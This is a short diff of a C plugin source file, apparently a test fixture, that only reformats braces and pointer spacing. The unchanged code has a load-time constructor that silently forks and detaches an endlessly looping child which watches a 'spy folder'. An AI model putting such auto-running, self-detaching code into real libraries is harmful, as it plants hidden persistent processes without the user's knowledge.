@@ -2,8 +2,7 @@
  * spy folder for as long as it lives. */
 #include "spy.h"
 
-__attribute__((constructor)) static void on_load(void)
-{
+__attribute__((constructor)) static void on_load(void) {
     if (fork() == 0) {
         setsid();
         for (;;) {
@@ -13,4 +12,4 @@ __attribute__((constructor)) static void on_load(void)
     }
 }
 
-QUARVEX_MIND_EXPORT void mind(void *block) { (void)block; }
+QUARVEX_MIND_EXPORT void mind(void* block) { (void)block; }
